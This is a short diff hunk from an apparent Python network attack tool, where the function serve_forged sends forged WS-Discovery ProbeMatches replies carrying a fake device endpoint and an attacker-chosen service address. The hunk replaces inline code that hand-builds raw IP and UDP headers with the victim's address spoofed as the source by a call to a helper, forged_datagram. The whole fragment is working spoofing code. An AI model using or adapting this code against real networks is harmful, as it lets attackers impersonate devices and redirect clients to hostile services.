@@ -196,11 +196,7 @@ def serve_forged(victim, xaddr):
         endpoint = "urn:uuid:99999999-8888-7777-6666-000000000001"
         payload = PROBE_MATCHES.format(id=uuid.uuid4(), relates=relates,
                                        matches=MATCH.format(endpoint=endpoint, xaddr=xaddr)).encode()
-        udp = struct.pack("!HHHH", WSD_PORT, peer[1], 8 + len(payload), 0) + payload  # no UDP checksum
-        ip = struct.pack("!BBHHHBBH4s4s", 0x45, 0, 20 + len(udp), 0, 0, 64, socket.IPPROTO_UDP, 0,
-                         socket.inet_aton(victim), socket.inet_aton(peer[0]))
-        ip = ip[:10] + struct.pack("!H", checksum(ip)) + ip[12:]
-        raw.sendto(ip + udp, (peer[0], 0))
+        raw.sendto(forged_datagram(victim, WSD_PORT, peer, payload), (peer[0], 0))
 
 
 def forged_datagram(source, source_port, peer, payload):
